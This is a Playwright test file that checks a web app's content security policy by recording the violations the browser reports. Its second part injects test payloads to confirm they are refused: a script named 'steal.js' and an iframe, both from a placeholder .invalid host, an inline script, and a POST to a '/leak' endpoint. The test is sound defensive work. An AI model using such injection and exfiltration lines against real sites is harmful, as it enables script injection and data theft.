/*
 * Runs the app in a browser with its content security policy in force and reads back what the
 * browser refused. The recorder has to be installed before the first navigation; ordinary browsing
 * must then leave the record empty, and after that the test injects scripts, a frame and a request
 * that the policy has to stop. The record lives on the page's window, so a full reload would start
 * it afresh.
 */
import { expect, test, type Page } from '@playwright/test';
import { openAsNewGuest } from './support/guest';

/** Violations of the page's policy, as the browser reports them. */
async function recordViolations(page: Page): Promise<void> {
  // An init script runs before the page's own scripts in each new document, so violations during
  // start-up are recorded too.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
}
const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

test.describe('content security policy', () => {
  test('the app runs under it untouched, and a foreign script or frame is refused', async ({
    page,
  }) => {
    await recordViolations(page);
    await openAsNewGuest(page, 'Hafenstadt');
    await page.locator('page-startpage .start-movies .teaser-tap').first().click();
    await expect(page.locator('page-movie px-movie-header .title')).toBeVisible();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    // Browsing the app itself trips nothing: the database, the operator and the pictures are allowed.
    expect(await violations(page)).toEqual([]);

    await page.evaluate(() => {
      const script = document.createElement('script');
      script.src = 'https://elsewhere.invalid/steal.js';
      document.body.append(script);
      const inline = document.createElement('script');
      inline.textContent = 'window.__ranInline = 1';
      document.body.append(inline);
      const frame = document.createElement('iframe');
      frame.src = 'https://elsewhere.invalid/page';
      document.body.append(frame);
      void fetch('https://elsewhere.invalid/leak', { method: 'POST', body: 'x' }).catch(
        () => undefined,
      );
    });
    // The events arrive asynchronously, hence the poll, and sorting removes their order. Both
    // script attempts report script-src-elem, which is why it appears twice.
    await expect
      .poll(async () => (await violations(page)).map((line) => line.split(' ')[0]).sort())
      .toEqual(['connect-src', 'frame-src', 'script-src-elem', 'script-src-elem']);
    expect(
      await page.evaluate(() => (window as unknown as { __ranInline?: number }).__ranInline),
    ).toBeUndefined();
  });
});
